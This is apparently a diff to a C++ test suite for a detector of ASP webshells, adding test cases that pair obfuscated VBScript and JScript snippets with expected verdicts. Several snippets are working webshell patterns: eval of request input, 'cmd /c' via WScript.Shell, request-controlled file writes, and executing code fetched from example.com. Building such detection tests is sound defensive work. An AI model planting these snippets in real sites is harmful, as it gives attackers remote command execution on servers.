@@ -218,6 +218,81 @@ INSTANTIATE_TEST_SUITE_P(
         FlowCase{"DecoderThatNeverEnds", "a.asp",
                  "<%\nFunction Dec(t)\n  Do While 1\n    Dec = Dec & t\n  Loop\nEnd Function\nExecute Dec(\"x\")\n%>",
                  Strength::kSuspicious, "decoded"},
+        // A lookup table read by the decoder: a page-level Array.
+        FlowCase{"DecoderReadsPageArrayToRequest", "a.asp",
+                 "<%\npublic t, k\nt = Array(\"e\", \"r\", \"q\")\nk = \"123\"\n"
+                 "If Session(\"c\") = \"\" Then : Session(\"c\") = Dec(\"1val(21\" & \"3u1st(\" & Chr(34) & \"x\" & "
+                 "Chr(34) & \"))\") : End If : Execute Session(\"c\")\n"
+                 "Function Dec(s) : For i = 1 To Len(s) : c = Mid(s, i, 1) : p = InStr(k, c) : "
+                 "If p > 0 Then : c = t(p - 1) : End If : Dec = Dec & c : Next : End Function\n%>",
+                 Strength::kBlack, "request_to_code", 5},
+        // Octal literals without the O: Chr(&0145) is "e".
+        FlowCase{"ScriptControlWithOctalCharCodes", "a.asp",
+                 "<%\nSet sc = Server.CreateObject(\"MSScriptControl.ScriptControl\")\nsc.Language = \"VBScript\"\n"
+                 "sc.AddObject \"request\", Request\n"
+                 "sc.ExecuteStatement(Chr(&0145) & \"val(r\" & Chr(&0145) & \"quest(\"\"a\"\"))\")\n%>",
+                 Strength::kBlack, "request_to_code", 5},
+        // One statement per Execute: a file opened in one, written in the next.
+        FlowCase{"ExecuteChainWritesRequestFile", "a.asp",
+                 "<%\nFunction D(s) : D = Replace(Replace(s, \"~\", \"e\"), \"|\", \"(\") : End Function\n"
+                 "Set f = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(Server.MapPath(\"log.txt\"))\n"
+                 "c = \"Set fs = Server.Cr~at~Obj~ct|\"\"Scripting.FileSystemObject\"\")\" : Execute(D(c))\n"
+                 "c = \"body = R~qu~st|\"\"b\"\")\" : Execute(D(c))\n"
+                 "c = \"Set f = fs.Cr~at~T~xtFil~|R~qu~st|\"\"p\"\"), True)\" : Execute(D(c))\n"
+                 "c = \"f.Writ~ body\" : Execute(D(c))\n%>",
+                 Strength::kBlack, "request_to_file_write", 7},
+        FlowCase{"ExecuteChainOfHarmlessStatements", "a.asp",
+                 "<%\nc = \"x = Request(\"\"n\"\")\" : Execute c\n"
+                 "c = \"Response.Write Server.HTMLEncode(x)\" : Execute c\n%>",
+                 Strength::kNone},
+        // A dropped script started by the page; server code inside a client script element still runs.
+        FlowCase{"RunsTheFileItWrote", "a.asp",
+                 "<script language=\"VBScript\">\n<%\nSet fs = CreateObject(\"Scripting.FileSystemObject\")\n"
+                 "Set f = fs.CreateTextFile(\"c:\\temp\\get.vbs\", True)\nf.Write \"x = 1\" & vbCrLf\nf.Close\n"
+                 "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"c:\\temp\\get.vbs\", 0, False\n%>\n</script>",
+                 Strength::kBlack, "written_file_to_command", 8},
+        FlowCase{"RunsAFixedProgramAfterWritingALog", "a.asp",
+                 "<%\nSet fs = CreateObject(\"Scripting.FileSystemObject\")\n"
+                 "Set f = fs.CreateTextFile(Server.MapPath(\"run.log\"), True)\nf.Write Now\nf.Close\n"
+                 "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"notepad.exe\", 0, False\n%>",
+                 Strength::kNone},
+        // A command handed to a local FTP service's SITE EXEC.
+        FlowCase{"SiteExecSentToLocalFtpService", "a.asp",
+                 "<%\ncmd = Trim(Request(\"c\"))\nSet x = Server.CreateObject(\"Microsoft.XMLHTTP\")\n"
+                 "x.open \"GET\", \"http://127.0.0.1:43958/a\", True\n"
+                 "x.send \"User u\" & vbCrLf & \"SITE EXEC \" & cmd & vbCrLf & \"QUIT\"\n%>",
+                 Strength::kBlack, "request_to_command", 5},
+        FlowCase{"FtpCommandsWithoutExec", "a.asp",
+                 "<%\nd = Trim(Request(\"d\"))\nSet x = Server.CreateObject(\"Microsoft.XMLHTTP\")\n"
+                 "x.open \"GET\", \"http://127.0.0.1:21/a\", True\nx.send \"CWD \" & d & vbCrLf & \"QUIT\"\n%>",
+                 Strength::kNone},
+        FlowCase{"JScriptNewActiveXShell", "a.asp",
+                 "<%@ Language = \"JScript\" %>\n<%\nvar q = Request(\"q\")();\n"
+                 "var sh = new ActiveXObject(\"WScript.Shell\");\nvar p = sh.Exec(\"cmd /c \" + q);\n%>",
+                 Strength::kBlack, "request_to_command", 5},
+        // Code fetched from another server, then run.
+        FlowCase{"ExecuteOfFetchedPage", "a.asp",
+                 "<%\nFunction Fetch(u)\n  Set h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\n"
+                 "  h.open \"GET\", u, False\n  h.send\n  Fetch = h.responseText\nEnd Function\n"
+                 "code = Session(\"c\")\nIf code = \"\" Then code = Fetch(\"http://example.com/a.txt\")\n"
+                 "Execute code\n%>",
+                 Strength::kBlack, "remote_to_code", 10},
+        FlowCase{"FetchedPageShownNotRun", "a.asp",
+                 "<%\nSet h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", \"http://example.com/n\", "
+                 "False\n"
+                 "h.send\nResponse.Write h.responseText\nconn.Execute \"update t set n = 1\"\n%>",
+                 Strength::kNone},
+        // A function that returns the request or eval itself, by its argument.
+        FlowCase{"JScriptFunctionHandsBackEval", "a.asp",
+                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"c\") + \"\"; } else { "
+                 "return eval; } }\n"
+                 "g()(g(1));\n%>",
+                 Strength::kBlack, "request_to_code", 4},
+        FlowCase{"JScriptFunctionHandsBackConverter", "a.asp",
+                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"n\") + \"\"; } else { "
+                 "return Number; } }\n"
+                 "Response.Write(g()(g(1)) + 1);\n%>",
+                 Strength::kNone},
         FlowCase{"UploadClassBinaryRead", "a.asp",
                  "<%\nd = Request.BinaryRead(Request.TotalBytes)\nSet st = Server.CreateObject(\"ADODB.Stream\")\n"
                  "st.Write d\nst.SaveToFile Server.MapPath(Request.QueryString(\"name\")), 2\n%>",
@@ -233,6 +308,17 @@ TEST(VbScriptFlowEncoded, EncodedBlockIsDecodedAndLinesKept) {
   // Encoded text around a harmless block stays clean.
   const std::string clean = "<%" + EncodedBlock("Response.Write Request(\"k\")\r\nExecute \"y = 1\"") + "%>";
   EXPECT_EQ(flow::Analyze(flow::Language::kVbScript, clean).strength, flow::Strength::kNone);
+}
+
+// A page that declares a single-byte code page: its high bytes are one
+// character each, not the lead of a double-byte pair.
+TEST(VbScriptFlowEncoded, DeclaredSingleByteCodePageDecodes) {
+  const std::string body = "t = \"Ba\xfe\xfd\" & \"ar\xfd\"\r\nx = Request(\"k\")\r\nExecute x";
+  const std::string page =
+      "<%@ LANGUAGE = VBScript.Encode %>\n<meta charset=windows-1254>\n<%" + EncodedBlock(body, 1252) + "%>\n";
+  const flow::Finding f = flow::Analyze(flow::Language::kVbScript, page);
+  EXPECT_EQ(f.strength, flow::Strength::kBlack) << f.rule;
+  EXPECT_EQ(f.line, 5);
 }
 
 TEST(VbScriptFlowBounds, BrokenBytesAndUnterminatedCode) {
